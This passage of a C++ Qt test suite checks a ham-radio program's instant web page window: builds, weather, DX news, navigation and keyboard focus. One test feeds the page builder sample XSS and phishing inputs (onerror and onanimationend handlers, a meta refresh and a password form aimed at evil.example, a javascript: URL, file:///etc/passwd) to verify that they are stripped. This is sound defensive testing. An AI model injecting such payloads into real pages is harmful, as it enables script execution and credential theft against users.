        return window([&news, more](TestInstantWebLinks &l) {
            l.on.frame = [] {
                PageFrame frame;
                frame.liveActive = true;
                return frame;
            };
            l.source.on.dxNewsLater = [&news](std::function<void(const QString &)> done) {
                news = std::move(done);
            };
            if (more)
                more(l);
        });
    }

    std::unique_ptr<Form7> window(const std::function<void(TestInstantWebLinks &)> &adjust = {})
    {
        auto l = std::make_unique<TestInstantWebLinks>();
        l->source = control.source();
        if (adjust)
            adjust(*l);
        l->on.speak = [this](const QString &t) { spoken << t; };
        l->on.askConnect = [this] {
            ++asked;
            return connectAnswer;
        };
        l->on.offline = [this] { return offline; };
        l->on.connect = [this] { ++connected; };
        auto source = std::make_unique<TestCallDataSource>(l->source);
        auto w = std::make_unique<Form7>(g, std::move(l), std::move(source), Form7::Options{});
        // The test drives the ticks.
        w->findChild<QTimer *>("Timer1")->stop();
        return w;
    }
};

// The intro page loads, two ticks build the pages, the personal page shows.
void BuildAndShowThePersonalPage(Form7 &w, QSignalSpy &loaded)
{
    ASSERT_TRUE(loaded.wait(30000));
    w.tick();
    w.tick();
    ASSERT_TRUE(loaded.wait(30000));
    ASSERT_TRUE(loaded.last().first().toUrl().path().endsWith("/html/iPersonal.htm"));
}

TEST(InstantWebWindow, IntroThenBuildTwoTicksLater)
{
    WindowFixture f;
    auto w = f.window();
    QSignalSpy loaded(w.get(), &Form7::pageLoaded);
    ASSERT_TRUE(loaded.wait(30000));
    EXPECT_TRUE(loaded.first().first().toUrl().path().endsWith("/html/intro.htm"));
    EXPECT_TRUE(w->buildRequested());
    QSignalSpy built(w.get(), &Form7::pagesBuilt);
    w->tick();
    EXPECT_EQ(built.size(), 0);
    w->tick();
    ASSERT_EQ(built.size(), 1);
    EXPECT_EQ(built.first().first().toString(), "K1ABC");
    EXPECT_EQ(w->statusText(1), "Done");
    EXPECT_EQ(f.spoken.value(0), "name: Ann Smith");
    EXPECT_TRUE(f.tmp.readFile("html/iPersonal.htm").contains("Ann Smith"));
    ASSERT_TRUE(loaded.wait(30000));
    EXPECT_TRUE(loaded.last().first().toUrl().path().endsWith("/html/iPersonal.htm"));
    // A later navigation requests no build.
    EXPECT_FALSE(w->buildRequested());
}

// A page or the news cache that cannot be replaced is named in the trace;
// the build goes on with the other pages.
TEST(InstantWebWindow, AFileThatCannotBeWrittenIsTraced)
{
    for (const char *file : {"html/iLink.htm", "html/dx.txt"}) {
        SCOPED_TRACE(file);
        velorin::testing::TraceCapture trace;
        WindowFixture f;
        ASSERT_TRUE(QDir(f.tmp.path()).mkpath(QLatin1String(file)));
        std::function<void(const QString &)> news;
        auto w = f.siteWindow(news);
        QSignalSpy loaded(w.get(), &Form7::pageLoaded);
        BuildAndShowThePersonalPage(*w, loaded);
        ASSERT_TRUE(news);
        news(QStringLiteral("x||K1ABC is QRV||y"));
        const QStringList traced = trace.linesStartingWith({QLatin1String("Instant web")});
        ASSERT_EQ(traced.size(), 1) << traced.join(u'|').toStdString();
        const QString path = f.tmp.path() + QLatin1Char('/') + QLatin1String(file);
        EXPECT_TRUE(
            traced.first().startsWith(u"Instant web file not written: "_qs + path + u": "_qs))
            << traced.first().toStdString();
        EXPECT_TRUE(f.tmp.readFile("html/iCountry.htm").contains("</HTML>"));
    }
}

// The call's last activity on the personal page gives its frequency in the
// operator's style.
TEST(InstantWebWindow, TheActivityFrequencyIsInTheOperatorsStyle)
{
    const std::pair<qint32, const char *> styles[] = {
        {0, "on 14025.00 CW"}, {1, "on 14.02500 CW"}, {2, "on 14.025.00 CW"}};
    for (const auto &[style, shown] : styles) {
        WindowFixture f;
        f.g.FrequencyFormat = style;
        f.control.answers.insert("GetLast",
                                 QString::number(QDateTime::currentSecsSinceEpoch() - 300));
        f.control.answers.insert("GetFrequency", "1402500");
        f.control.answers.insert("GetMode", "CW");
        auto w = f.window();
        QSignalSpy loaded(w.get(), &Form7::pageLoaded);
        ASSERT_TRUE(loaded.wait(30000)); // the intro first
        QSignalSpy built(w.get(), &Form7::pagesBuilt);
        w->tick();
        w->tick();
        ASSERT_EQ(built.size(), 1) << style;
        const QByteArray page = f.tmp.readFile("html/iPersonal.htm");
        EXPECT_TRUE(page.contains(shown)) << style << ": " << page.toStdString();
    }
}

// The site's clip count comes after the build: the personal page of that
// call gets its audio link then, and is shown again; nothing is said twice.
TEST(InstantWebWindow, ClipCountHeardAfterTheBuild)
{
    WindowFixture f;
    auto w = f.window();
    QSignalSpy loaded(w.get(), &Form7::pageLoaded);
    ASSERT_NO_FATAL_FAILURE(BuildAndShowThePersonalPage(*w, loaded));
    const qsizetype said = f.spoken.size();
    EXPECT_FALSE(f.tmp.readFile("html/iPersonal.htm").contains("audiofile.gif"));
    w->ClipCountHeard(QStringLiteral("W1AW"), 4); // not this page's call
    EXPECT_FALSE(f.tmp.readFile("html/iPersonal.htm").contains("audiofile.gif"));
    EXPECT_EQ(w->callData().ClipCount, 0);
    loaded.clear();
    w->ClipCountHeard(QStringLiteral("K1ABC"), 2);
    EXPECT_EQ(w->callData().ClipCount, 2);
    const QByteArray page = f.tmp.readFile("html/iPersonal.htm");
    EXPECT_TRUE(page.contains("audiofile.gif"));
    EXPECT_TRUE(page.contains("Ann Smith"));
    ASSERT_TRUE(loaded.wait(30000));
    EXPECT_TRUE(loaded.last().first().toUrl().path().endsWith("/html/iPersonal.htm"));
    EXPECT_EQ(f.spoken.size(), said);
}

// What the site and the callbook send after the build is written into the
// page shown, which loads again: nothing waits then, so the pointer stays
// normal.
TEST(InstantWebWindow, APageWrittenAgainLaterLeavesThePointerNormal)
{
    const char *answers[] = {"clip count", "DX news", "spot comments", "weather"};
    for (const char *answer : answers) {
        SCOPED_TRACE(answer);
        WindowFixture f;
        f.g.ShowWeather = true;
        std::function<void(const QString &)> news, comments;
        QList<std::function<void()>> weather;
        auto w = f.window([&](TestInstantWebLinks &l) {
            l.source.on.dxNewsLater = [&news](std::function<void(const QString &)> done) {
                news = std::move(done);
            };
            l.source.on.spotCommentsLater = [&comments](const QString &,
                                                        std::function<void(const QString &)> done) {
                comments = std::move(done);
            };
            l.source.on.weatherLater = [&weather](const QString &, std::function<void()> done) {
                weather.append(std::move(done));
            };
            l.on.frame = [] {
                PageFrame frame;
                frame.liveActive = true;
                return frame;
            };
        });
        QSignalSpy loaded(w.get(), &Form7::pageLoaded);
        ASSERT_NO_FATAL_FAILURE(BuildAndShowThePersonalPage(*w, loaded));
        ASSERT_TRUE(news && comments);
        ASSERT_EQ(weather.size(), 1);
        QString page = QStringLiteral("/html/iPersonal.htm");
        if (qstrcmp(answer, "weather") == 0) {
            // The operator's own fetch shows the weather page first.
            page = QStringLiteral("/html/iWeather.htm");
            w->execute(1028);
            ASSERT_EQ(weather.size(), 2);
            weather[1]();
            ASSERT_TRUE(loaded.wait(30000));
            ASSERT_TRUE(loaded.last().first().toUrl().path().endsWith(page));
        }
        ASSERT_NE(w->cursor().shape(), Qt::BusyCursor);
        loaded.clear();
        if (qstrcmp(answer, "clip count") == 0)
            w->ClipCountHeard(QStringLiteral("K1ABC"), 2);
        else if (qstrcmp(answer, "DX news") == 0)
            news(QStringLiteral("x||K1ABC is QRV||y"));
        else if (qstrcmp(answer, "spot comments") == 0)
            comments(QStringLiteral("Loud on 20m"));
        else
            weather[0](); // the build's own fetch, answered last
        ASSERT_TRUE(loaded.wait(30000));
        EXPECT_TRUE(loaded.last().first().toUrl().path().endsWith(page));
        EXPECT_NE(w->cursor().shape(), Qt::BusyCursor);
    }
}

TEST(InstantWebWindow, FollowsOnlyWithOptionAndGoodLookUp)
{
    WindowFixture f;
    auto w = f.window();
    QSignalSpy loaded(w.get(), &Form7::pageLoaded);
    ASSERT_TRUE(loaded.wait(30000));
    w->tick();
    w->tick();
    ASSERT_TRUE(loaded.wait(30000));
    f.g.focus().setCall(QStringLiteral("G4XYZ"));
    w->tick();
    EXPECT_EQ(w->lastBuiltCall(), "K1ABC"); // option off
    f.g.focus().setWebPageFollows(true);
    w->tick();
    EXPECT_EQ(w->lastBuiltCall(), "K1ABC"); // no good look-up yet
    w->callDataArrived(true);
    w->tick();
    EXPECT_FALSE(w->callDataWaiting()); // used up
    EXPECT_EQ(w->history().last(), "G4XYZ");
    EXPECT_EQ(w->windowTitle(), "G4XYZ Instant Web Page");
    ASSERT_TRUE(loaded.wait(30000));
    w->tick();
    w->tick();
    EXPECT_EQ(w->lastBuiltCall(), "G4XYZ");
    // A call of two characters or with "*" is never followed.
    f.g.focus().setCall(QStringLiteral("G4*"));
    w->callDataArrived(true);
    w->tick();
    EXPECT_TRUE(w->callDataWaiting());
}

TEST(InstantWebWindow, BackAndForward)
{
    WindowFixture f;
    auto w = f.window();
    w->callBox()->setText("w1aw");
    w->execute(1023);
    EXPECT_EQ(f.g.focus().call(), "W1AW");
    EXPECT_EQ(w->history(), QStringList({"", "K1ABC", "W1AW"}));
    EXPECT_EQ(w->historyIndex(), 3);
    EXPECT_FALSE(w->command(1025)->isEnabled());
    w->execute(1024);
    EXPECT_EQ(w->historyIndex(), 2);
    EXPECT_EQ(f.g.focus().call(), "K1ABC");
    EXPECT_TRUE(f.g.focus().webPageFollows());
    w->execute(1024);
    w->execute(1024);
    EXPECT_EQ(w->historyIndex(), 1);
    EXPECT_FALSE(w->command(1024)->isEnabled());
    w->execute(1025);
    w->execute(1025);
    w->execute(1025);
    EXPECT_EQ(w->historyIndex(), 3);
    EXPECT_EQ(f.g.focus().call(), "W1AW");
    EXPECT_EQ(w->lastBuiltCall(), "xyzzy");
}

// The bar follows the large-buttons option: at the opening, and within a
// tick when Program Settings changes it while the window is open.
TEST(InstantWebWindow, TheBarFollowsTheLargeButtonsOption)
{
    WindowFixture f;
    f.g.ButtonText = true;
    auto w = f.window();
    w->show();
    QToolBar *bar = w->toolBar();
    auto *back = qobject_cast<QToolButton *>(bar->widgetForAction(w->command(1024)));
    ASSERT_TRUE(back);
    EXPECT_EQ(bar->toolButtonStyle(), Qt::ToolButtonTextBesideIcon);
    EXPECT_FALSE(w->command(1024)->icon().isNull()) << "a picture for the small buttons";
    const int large = back->sizeHint().width();

    f.g.ButtonText = false;
    EXPECT_EQ(bar->toolButtonStyle(), Qt::ToolButtonTextBesideIcon) << "only at the tick";
    w->tick();
    EXPECT_EQ(bar->toolButtonStyle(), Qt::ToolButtonIconOnly);
    EXPECT_LT(back->sizeHint().width(), large);
    f.g.ButtonText = true;
    w->tick();
    EXPECT_EQ(bar->toolButtonStyle(), Qt::ToolButtonTextBesideIcon);
    EXPECT_EQ(back->sizeHint().width(), large);
}

// Ctrl+A typed while the focus rests in the keyboard sink selects the
// whole page, on the key's press and on its release; Ctrl+C copies it.
TEST(InstantWebWindow, CtrlAInTheKeyboardSinkSelectsThePage)
{
    WindowFixture f;
    auto w = f.window();
    QSignalSpy loaded(w.get(), &Form7::pageLoaded);
    w->show();
    QApplication::setActiveWindow(w.get());
    ASSERT_TRUE(loaded.wait(30000));
    auto *view = w->findChild<QWebEngineView *>();
    ASSERT_NE(view, nullptr);
    auto *sink = w->findChild<QLineEdit *>(QStringLiteral("Text1"));
    for (const bool press : {true, false}) {
        view->triggerPageAction(QWebEnginePage::Unselect);
        ASSERT_TRUE(QTest::qWaitFor([view] { return view->selectedText().isEmpty(); }, 10000));
        sink->setFocus();
        if (press)
            QTest::keyPress(sink, Qt::Key_A, Qt::ControlModifier);
        else
            QTest::keyRelease(sink, Qt::Key_A, Qt::ControlModifier);
        EXPECT_TRUE(QTest::qWaitFor(
            [view] {
                return view->selectedText().contains(
                    QStringLiteral("Building Velorin Instant Web Page..."));
            },
            10000))
            << (press ? "press" : "release");
    }
    // Ctrl+C copies the selection from the sink as well.
    QApplication::clipboard()->clear();
    sink->setFocus();
    QTest::keyClick(sink, Qt::Key_C, Qt::ControlModifier);
    EXPECT_TRUE(QTest::qWaitFor(
        [] {
            return QApplication::clipboard()->text().contains(
                QStringLiteral("Building Velorin Instant Web Page..."));
        },
        10000));
}

TEST(InstantWebWindow, WeatherCommand)
{
    WindowFixture f;
    f.control.answers.insert("GetTemperature", "21 C");
    f.control.answers.insert("GetDistanceToWeatherStation", "12.3456");
    auto w = f.window();
    // Offline: asked; Yes connects and fetches nothing.
    f.offline = true;
    f.connectAnswer = true;
    w->execute(1028);
    EXPECT_EQ(f.asked, 1);
    EXPECT_EQ(f.connected, 1);
    EXPECT_EQ(w->statusText(1), "Getting weather...");
    EXPECT_FALSE(f.control.asked.contains("GetTemperature"));
    // Online with the option off: only the status text.
    f.offline = false;
    f.g.ShowWeather = false;
    w->execute(1028);
    EXPECT_FALSE(f.control.asked.contains("GetTemperature"));
    // Online with the option on: the page is written and shown.
    f.g.ShowWeather = true;
    QSignalSpy loaded(w.get(), &Form7::pageLoaded);
    w->execute(1028);
    EXPECT_TRUE(f.control.asked.contains("GetTemperature"));
    const QByteArray page = f.tmp.readFile("html/iWeather.htm");
    EXPECT_TRUE(page.contains("21 C"));
    EXPECT_TRUE(page.contains(" 12.3\r\nmi"));
    ASSERT_TRUE(loaded.wait(30000));
    EXPECT_TRUE(loaded.last().first().toUrl().path().endsWith("iWeather.htm"));
}

// The visibility row shows the whole part of what the service said, however
// long its digits run.
TEST(InstantWebWindow, WeatherVisibilityKeepsItsDigits)
{
    const struct
    {
        const char *answer;
        const char *shown;
    } cases[] = {
        {"10.00 miles", " 10\r\nmi"},
        {"123456789012345678901234", " 123456789012345685803008\r\nmi"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.answer);
        WindowFixture f;
        f.g.ShowWeather = true;
        f.control.answers.insert("GetVisibility", QString::fromLatin1(c.answer));
        auto w = f.window();
        QSignalSpy loaded(w.get(), &Form7::pageLoaded);
        w->execute(1028);
        ASSERT_TRUE(loaded.wait(30000));
        const QByteArray page = f.tmp.readFile("html/iWeather.htm");
        EXPECT_TRUE(page.contains(
            QByteArray("<b>\r\nVisibility:\r\n</b></td>\r\n<td width=\"386\">\r\n") + c.shown))
            << page.toStdString();
    }
}

// The weather of the web comes later: the page is written and shown when
// its answer is in, and an answer for a call whose pages were built again
// meanwhile writes nothing.
TEST(InstantWebWindow, WeatherPageWaitsForItsAnswerWithoutHoldingTheWindow)
{
    WindowFixture f;
    f.control.answers.insert("GetTemperature", "21 C");
    QList<std::pair<QString, std::function<void()>>> asked;
    auto w = f.window([&asked](TestInstantWebLinks &l) {
        l.source.on.weatherLater = [&asked](const QString &call, std::function<void()> done) {
            asked.append({call, std::move(done)});
        };
    });
    f.g.ShowWeather = true;
    QSignalSpy loaded(w.get(), &Form7::pageLoaded);
    ASSERT_TRUE(loaded.wait(30000)); // the intro page
    w->tick();
    w->tick(); // the build for K1ABC asks the weather
    ASSERT_EQ(asked.size(), 1);
    EXPECT_EQ(asked[0].first, "K1ABC");
    EXPECT_FALSE(f.control.asked.contains("GetTemperature"));
    EXPECT_FALSE(f.tmp.readFile("html/iWeather.htm").contains("21 C"));
    w->execute(1028); // the command asks again and shows the page once answered
    ASSERT_EQ(asked.size(), 2);
    EXPECT_EQ(w->statusText(1), "Getting weather...");

    // Pages of another call are built before the answers come.
    w->callBox()->setText("g4xyz");
    w->execute(1023);
    ASSERT_TRUE(loaded.wait(30000));
    w->tick();
    w->tick();
    ASSERT_EQ(asked.size(), 3);
    EXPECT_EQ(asked[2].first, "G4XYZ");
    asked[0].second();
    asked[1].second();
    EXPECT_FALSE(f.control.asked.contains("GetTemperature"));
    // The build for G4XYZ gave the pointer back; a stale answer keeps it so.
    EXPECT_NE(w->cursor().shape(), Qt::BusyCursor);
    EXPECT_FALSE(f.tmp.readFile("html/iWeather.htm").contains("21 C"));

    asked[2].second();
    EXPECT_TRUE(f.control.asked.contains("GetTemperature"));
    EXPECT_TRUE(f.tmp.readFile("html/iWeather.htm").contains("21 C"));
    // The window went before an answer: nothing is touched.
    w->execute(1028);
    ASSERT_EQ(asked.size(), 4);
    w.reset();
    asked[3].second();
}

// The DX news and the spot comments of the site come after the pages: they
// are written in then, and dx.txt keeps the news for the day.
TEST(InstantWebWindow, LateNewsAndSpotCommentsAreWrittenIn)
{
    WindowFixture f;
    std::function<void(const QString &)> news, comments;
    auto w = f.siteWindow(news, [&](TestInstantWebLinks &l) {
        l.source.on.spotCommentsLater = [&comments](const QString &call,
                                                    std::function<void(const QString &)> done) {
            EXPECT_EQ(call, "K1ABC");
            comments = std::move(done);
        };
    });
    QSignalSpy loaded(w.get(), &Form7::pageLoaded);
    ASSERT_TRUE(loaded.wait(30000));
    w->tick();
    w->tick();
    ASSERT_TRUE(news && comments);
    EXPECT_EQ(f.control.newsAsked, 0);
    EXPECT_FALSE(f.tmp.readFile("html/iPersonal.htm").contains("K1ABC is QRV"));
    const int spokenBefore = f.spoken.size();
    news(QStringLiteral("x||K1ABC is QRV||y"));
    EXPECT_TRUE(f.tmp.readFile("html/iPersonal.htm").contains("K1ABC is QRV"));
    EXPECT_EQ(f.tmp.readFile("html/dx.txt"), QByteArray("x||K1ABC is QRV||y"));
    EXPECT_EQ(f.spoken.size(), spokenBefore); // the page is not read out again
    comments(QStringLiteral("Loud on 20m"));
    EXPECT_TRUE(f.tmp.readFile("html/iSpotComments.htm").contains("Loud on 20m"));
    EXPECT_EQ(w->callData().SpotComments, SpotCommentsPage("Loud on 20m"));
}

// The news kept in dx.txt reads back the next time as it came, quotes,
// dashes and the euro sign included.
TEST(InstantWebWindow, CachedNewsKeepsItsQuotesDashesAndEuro)
{
    WindowFixture f;
    const auto live = [](TestInstantWebLinks &l) {
        l.on.frame = [] {
            PageFrame frame;
            frame.liveActive = true;
            return frame;
        };
    };
    const QString item = QStringLiteral("K1ABC \u201cQRV\u201d \u2013 5\u20ac QSL");
    std::function<void(const QString &)> news;
    auto w = f.window([&](TestInstantWebLinks &l) {
        live(l);
        l.source.on.dxNewsLater = [&news](std::function<void(const QString &)> done) {
            news = std::move(done);
        };
    });
    QSignalSpy loaded(w.get(), &Form7::pageLoaded);
    BuildAndShowThePersonalPage(*w, loaded);
    ASSERT_TRUE(news);
    news(QStringLiteral("x||") + item + QStringLiteral("||y"));
    // In the form the spot manager and the rule engine read and write it.
    EXPECT_EQ(f.tmp.readFile("html/dx.txt"), (QStringLiteral("x||") + item + "||y").toUtf8());
    w.reset();

    // The next window within the day takes the news from dx.txt.
    auto again = f.window(live);
    QSignalSpy loadedAgain(again.get(), &Form7::pageLoaded);
    BuildAndShowThePersonalPage(*again, loadedAgain);
    EXPECT_EQ(f.control.newsAsked, 0);
    EXPECT_EQ(again->callData().DXNews, item);
    EXPECT_TRUE(DecodeWindows1252(f.tmp.readFile("html/iPersonal.htm")).contains(item));
}

// The news item is cut where the call stands in the news itself, whatever
// letters before it grow when put in capitals ("\u00df" is "SS").
TEST(InstantWebWindow, TheNewsItemEndsAtTheCallsOwnItem)
{
    WindowFixture f;
    std::function<void(const QString &)> news;
    auto w = f.window([&](TestInstantWebLinks &l) {
        l.source.on.dxNewsLater = [&news](std::function<void(const QString &)> done) {
            news = std::move(done);
        };
    });
    QSignalSpy loaded(w.get(), &Form7::pageLoaded);
    BuildAndShowThePersonalPage(*w, loaded);
    ASSERT_TRUE(news);
    const QString item = QStringLiteral("Mei\u00dfen, Wei\u00dfenfels, Gro\u00dfenhain by K1ABC");
    news(QStringLiteral("DA0 Stra\u00dfe||") + item + QStringLiteral("||6 m opening||y"));
    EXPECT_EQ(w->callData().DXNews, item);
}

// What the callbook sends reaches the written page only through the
// allow-list: no handler, refresh, form or remote picture in the
// biography; picture and home page only as web addresses.
TEST(InstantWebWindow, CallbookMarkupAndAddressesAreMadeSafe)
{
    for (const bool web : {true, false}) {
        SCOPED_TRACE(web ? "web addresses" : "other schemes");
        WindowFixture f;
        f.control.answers = {
            {"GetFullName", "Ann Smith"},
            {"GetBiography",
             "<p>Hello<img/onerror=steal()//src=x><div/onanimationend=steal()>QRV</div>"
             "<meta http-equiv=refresh content=0;url=http://evil.example/>"
             "<form action=http://evil.example/><input name=pw></form>"
             "<img src=\"https://tracker.example/p.gif\"><a href=\"https://qrz.example/\">me</a>"},
            {"GetPhoto", web ? "https://pics.example/k1abc.jpg?s='1'" : "javascript:steal()"},
            {"GetURL", web ? "http://k1abc.example/" : "file:///etc/passwd"},
        };
        auto w = f.window();
        QSignalSpy loaded(w.get(), &Form7::pageLoaded);
        ASSERT_TRUE(loaded.wait(30000));
        w->tick();
        w->tick();
        const QString page = QString::fromLatin1(f.tmp.readFile("html/iPersonal.htm"));
        ASSERT_TRUE(page.contains("Ann Smith"));
        for (const char *gone :
             {"onerror", "onanimationend", "http-equiv=refresh", "<form", "<input",
              "tracker.example", "evil.example", "javascript", "=\"file:"})
            EXPECT_FALSE(page.contains(QLatin1String(gone), Qt::CaseInsensitive)) << gone;
        EXPECT_TRUE(page.contains("<a href=\"https://qrz.example/\">me</a>"));
        EXPECT_TRUE(page.contains("QRV"));
        EXPECT_EQ(page.contains("<img src=\"https://pics.example/k1abc.jpg?s=%271%27\">"), web);
        EXPECT_EQ(page.contains("<a href=\"http://k1abc.example/\">"), web);
        // A home page that is no web address is shown, not linked.
        EXPECT_EQ(page.contains("file:///etc/passwd"), !web);
    }
}

} // namespace

// Without the site service: the flag beside the banner comes from the
// local factbook and shows; the Country tab leads to the set's country page
// where the factbook has no page for the entity, and to its page where it
// has one.
TEST(InstantWebWindow, FlagShowsAndCountryTabLeadsToAPage)
{
    for (const bool factbookPage : {false, true}) {
        SCOPED_TRACE(factbookPage ? "factbook page" : "no factbook page");
        WindowFixture f;
        f.control.answers = {{"GetFullName", "Otto Meier"}, {"GetPrefixCountryAbbreviation", "DL"}};
        const QString program = f.tmp.makeFolder("program");
        f.tmp.makeFolder("program/CIA Factbook/Flags");
        QImage flag(54, 36, QImage::Format_RGB32);
        flag.fill(Qt::yellow);
        ASSERT_TRUE(flag.save(f.tmp.file("program/CIA Factbook/Flags/DL-flag.jpg"), "JPG"));
        if (factbookPage) {
            f.tmp.makeFolder("program/CIA Factbook/geos");
            f.tmp.writeFile("program/CIA Factbook/geos/DL.html",
                            "<html><head><title>Germany</title></head></html>");
        }
        {
            QSqlDatabase c = QSqlDatabase::addDatabase("QSQLITE", "facts-window");
            c.setDatabaseName(f.g.WorldFactsDb);
            ASSERT_TRUE(c.open());
            QSqlQuery q(c);
            q.exec("CREATE TABLE Country (abbreviation TEXT, name TEXT, flagsmall INTEGER, "
                   "FlagLarge INTEGER, Map INTEGER, MapReference TEXT)");
            ASSERT_TRUE(q.exec("INSERT INTO Country VALUES ('DL', 'Germany', 1, 0, 1, 'Europe')"));
        }
        QSqlDatabase::removeDatabase("facts-window");
        auto w = f.window([&](TestInstantWebLinks &l) {
            l.on.frame = [program] {
                PageFrame frame;
                frame.programFolder = program;
                frame.localFactbookMaps = true;
                return frame;
            };
        });
        auto *view = w->findChild<QWebEngineView *>();
        ASSERT_NE(view, nullptr);
        QSignalSpy loaded(w.get(), &Form7::pageLoaded);
        ASSERT_TRUE(loaded.wait(30000));
        w->tick();
        w->tick();
        ASSERT_TRUE(QTest::qWaitFor(
            [&] { return loaded.size() >= 2 && view->url().fileName() == "iPersonal.htm"; },
            30000));
        std::optional<int> width;
        view->page()->runJavaScript(
            QStringLiteral("(function(){ var i = document.querySelector('img[width=\"108\"]');"
                           " return i && i.complete ? i.naturalWidth : -1; })()"),
            QWebEngineScript::ApplicationWorld, [&](const QVariant &v) { width = v.toInt(); });
        ASSERT_TRUE(QTest::qWaitFor([&] { return width.has_value(); }, 10000));
        EXPECT_EQ(*width, 54) << "the flag beside the banner is the local one, and it shows";
        // The operator clicks the Country tab, in a window wide enough to
        // hold a line of text beside the tab row.
        w->show();
        w->resize(1500, 700);
        view->page()->runJavaScript(
            QStringLiteral("document.querySelector('area[coords=\"130, 9, 182, 33\"]').click()"),
            QWebEngineScript::ApplicationWorld);
        const QString expected = factbookPage ? "DL.html" : "iCountry.htm";
        EXPECT_TRUE(QTest::qWaitFor([&] { return view->url().fileName() == expected; }, 30000))
            << view->url().toString().toStdString();
        if (!factbookPage) {
            EXPECT_TRUE(
                f.tmp.readFile("html/iCountry.htm").contains("No information is available"));
            // The text starts under the tab row, at the page's left.
            std::optional<QString> place;
            const auto measure = [&] {
                view->page()->runJavaScript(
                    QStringLiteral(
                        "(function(){ var nav = document.querySelector('img[usemap]');"
                        " var t = document.createTreeWalker(document.body, NodeFilter.SHOW_TEXT);"
                        " var n; while ((n = t.nextNode()) && n.nodeValue.indexOf('No information')"
                        " < 0) {} if (!nav || !n) return 'missing';"
                        " var r = document.createRange(); r.selectNodeContents(n);"
                        " var b = r.getBoundingClientRect(), a = nav.getBoundingClientRect();"
                        " return (b.top >= a.bottom && b.left < a.left + 40) ? 'under'"
                        " : 'beside ' + b.left + ',' + b.top; })()"),
                    QWebEngineScript::ApplicationWorld,
                    [&](const QVariant &v) { place = v.toString(); });
            };
            EXPECT_TRUE(QTest::qWaitFor(
                [&] {
                    if (place && *place == QLatin1String("under"))
                        return true;
                    place.reset();
                    measure();
                    return QTest::qWaitFor([&] { return place.has_value(); }, 2000) &&
                           *place == QLatin1String("under");
                },
                20000))
                << (place ? place->toStdString() : std::string("no answer"));
        }
    }
}

// The program's own pages show the pictures beside them (whatever their
// names say of the format) and run no script that a page might carry.
TEST(InstantWebWindow, PagesShowTheirPicturesAndRunNoScript)
{
    WindowFixture f;
    auto w = f.window();
    QSignalSpy loaded(w.get(), &Form7::pageLoaded);
    ASSERT_TRUE(loaded.wait(30000));
    auto *view = w->findChild<QWebEngineView *>();
    ASSERT_NE(view, nullptr);

    QImage picture(7, 5, QImage::Format_RGB32);
    picture.fill(Qt::red);
    ASSERT_TRUE(picture.save(f.tmp.file("html/shown.gif"), "PNG"));
    const QString page = f.tmp.file("html/picture.htm");
    QFile file(page);
    ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    file.write("<html><head><title>Static</title></head><body><img src=\"shown.gif\">"
               "<script>document.title = 'ran';</script></body></html>");
    file.close();

    QSignalSpy finished(view, &QWebEngineView::loadFinished);
    view->load(QUrl::fromLocalFile(page));
    ASSERT_TRUE(finished.wait(30000));
    EXPECT_EQ(view->title(), QStringLiteral("Static")) << "a page's script does not run";
    std::optional<int> width;
    // The program's own world runs while the page's scripts are off.
    view->page()->runJavaScript(
        QStringLiteral("document.images[0].complete ? document.images[0].naturalWidth : -1"),
        QWebEngineScript::ApplicationWorld, [&](const QVariant &v) { width = v.toInt(); });
    ASSERT_TRUE(QTest::qWaitFor([&] { return width.has_value(); }, 10000));
    EXPECT_EQ(*width, 7) << "the picture beside the page is shown";
}

// A key typed into a local page, where the engine's view gives its keys to
// the widget inside it, moves the focus to the keyboard sink so that the
// window's own key handlers see the next keys.
TEST(InstantWebWindow, AKeyTypedIntoALocalPageMovesTheFocusToTheSink)
{
    WindowFixture f;
    auto w = f.window();
    QSignalSpy loaded(w.get(), &Form7::pageLoaded);
    w->show();
    QApplication::setActiveWindow(w.get());
    ASSERT_TRUE(loaded.wait(30000));
    auto *view = w->findChild<QWebEngineView *>();
    ASSERT_NE(view, nullptr);
    auto *sink = w->findChild<QLineEdit *>(QStringLiteral("Text1"));
    view->setFocus();
    QWidget *inside = view->focusProxy() ? view->focusProxy() : view;
    ASSERT_TRUE(QTest::qWaitFor([inside] { return inside->hasFocus(); }, 10000));
    QTest::keyClick(inside, Qt::Key_X);
    EXPECT_TRUE(QTest::qWaitFor([sink] { return sink->hasFocus(); }, 10000))
        << (QApplication::focusWidget() ? QApplication::focusWidget()->metaObject()->className()
                                        : "no focus");
}

// Ctrl+A and Ctrl+C typed into the call box act on the call box's text, as
// in any box: the page's own select and copy do not take them.
TEST(InstantWebWindow, TheCallBoxKeepsItsOwnEditKeys)
{
    WindowFixture f;
    auto w = f.window();
    QSignalSpy loaded(w.get(), &Form7::pageLoaded);
    w->show();
    QApplication::setActiveWindow(w.get());
    ASSERT_TRUE(loaded.wait(30000));
    auto *view = w->findChild<QWebEngineView *>();
    ASSERT_NE(view, nullptr);
    // Something of the page is selected, as after a Ctrl+A on it.
    w->SelectAllPage();
    ASSERT_TRUE(QTest::qWaitFor([view] { return !view->selectedText().isEmpty(); }, 10000));
    QLineEdit *box = w->callBox();
    box->setFocus();
    ASSERT_TRUE(QTest::qWaitFor([box] { return box->hasFocus(); }, 10000));
    box->setText(QStringLiteral("W1AW"));
    box->end(false);
    QTest::keyClick(box, Qt::Key_A, Qt::ControlModifier);
    EXPECT_EQ(box->selectedText(), QStringLiteral("W1AW"));
    EXPECT_TRUE(box->hasFocus());
    QApplication::clipboard()->setText(QStringLiteral("before"));
    QTest::keyClick(box, Qt::Key_C, Qt::ControlModifier);
    EXPECT_TRUE(QTest::qWaitFor(
        [] { return QApplication::clipboard()->text() == QStringLiteral("W1AW"); }, 10000))
        << QApplication::clipboard()->text().toStdString();
}
